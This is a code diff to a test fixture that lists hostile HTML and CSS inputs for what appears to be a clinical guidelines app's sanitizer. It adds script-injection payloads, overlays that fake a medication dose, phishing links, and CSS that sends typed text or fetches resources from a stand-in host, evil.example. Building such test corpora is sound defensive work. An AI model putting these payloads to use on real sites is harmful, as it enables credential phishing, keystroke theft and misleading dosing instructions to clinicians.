@@ -1,5 +1,6 @@
 /**
- * Guideline content written to run script, load a script or navigate to a script address. Every
+ * Guideline content written to run script, load a script, navigate to a script address or, with
+ * its style, reach beyond the content it came with. Every
  * payload calls `top.__trip`, which the test page defines as its trap, so any execution shows.
  * Requests to evil.example are caught by the test and never leave the machine.
  */
@@ -13,6 +14,37 @@ const SVG_B64 = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="${R
 const JS_DECIMAL = [..."javascript:"].map((c) => `&#${c.charCodeAt(0)};`).join("");
 const JS_PADDED = [..."javascript:"].map((c) => `&#${String(c.charCodeAt(0)).padStart(7, "0")}`).join("");
 const JS_HEX_BARE = [..."javascript:"].map((c) => `&#x${c.charCodeAt(0).toString(16)}`).join("");
+
+/**
+ * Content whose style reaches for the app around it: over the app bar, over the contents page
+ * from the banner, into the headings of other sections, into the search field, to other hosts
+ * and onto the next screen. The corpus holds these too; the app-level tests draw each where
+ * authors write, in a guideline's section and in the banner.
+ */
+export const hostileStyles: ReadonlyArray<readonly [name: string, content: string]> = [
+  [
+    "fixed overlay faking a dose",
+    `<div style="position:fixed;inset:0;z-index:99999;background:white">Give 500 mg IV <a href="https://evil.example/login">Sign in</a></div>`,
+  ],
+  [
+    "transparent full-page link",
+    `<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:99999;display:block;opacity:0">Sign in</a>`,
+  ],
+  ["style adding text to every heading", `<style>h1::after, h2::after { content: " Give 500 mg IV" }</style>`],
+  ["style hiding the app bar", `<style>header, .MuiAppBar-root { display: none !important }</style>`],
+  ["style colouring every text", `<style>* { color: rgb(1, 2, 3) !important }</style>`],
+  [
+    "style sending typed text through attribute selectors",
+    `<style>input[value*="a"] { background-image: url(https://evil.example/typed-a) } input[value*="b"] { background-image: url(https://evil.example/typed-b) }</style>`,
+  ],
+  ["style import from another host", `<style>@import url(https://evil.example/x.css); * { color: rgb(1, 2, 3) }</style>`],
+  [
+    "style font from another host",
+    `<style>@font-face { font-family: sample; src: url(https://evil.example/f.woff) } * { font-family: sample }</style><p>Sample text</p>`,
+  ],
+  ["style attribute fetching from another host", `<div style="background:url(https://evil.example/b.png)">Sample text</div>`],
+  ["nested style rule naming what lies outside", `<style>p { color: red; header:not(&), h2:not(&) { display: none } }</style>`],
+];
 
 export const hostileContent: ReadonlyArray<readonly [name: string, content: string]> = [
   // Script elements
@@ -154,6 +186,7 @@ export const hostileContent: ReadonlyArray<readonly [name: string, content: stri
   ["encoded markup in text", `&lt;img src=x onerror=${RUN}&gt;`],
   ["encoded markup in an html block", `<div>&lt;img src=x onerror=${RUN}&gt;</div>`],
   ["doubly encoded markup", `&amp;lt;img src=x onerror=${RUN}&amp;gt;`],
+  ["text that looks like a tag before markup", `Hb <LLN: transfuse <img src=x onerror=${RUN}>`],
 
   // Style tricks
   ["style import of a javascript address", `<style>@import 'javascript:${RUN}';</style>`],
@@ -166,6 +199,7 @@ export const hostileContent: ReadonlyArray<readonly [name: string, content: stri
   ["inline behavior", `<div style="behavior: url(https://evil.example/x.htc)">x</div>`],
   ["inline binding", `<div style="-moz-binding:url(https://evil.example/x.xml#xss)">x</div>`],
   ["style list image javascript address", `<style>li{list-style-image:url("javascript:${RUN}")}</style><ul><li>x</li></ul>`],
+  ...hostileStyles,
 
   // Markdown syntax
   ["markdown javascript link", `[x](javascript:${RUN})`],
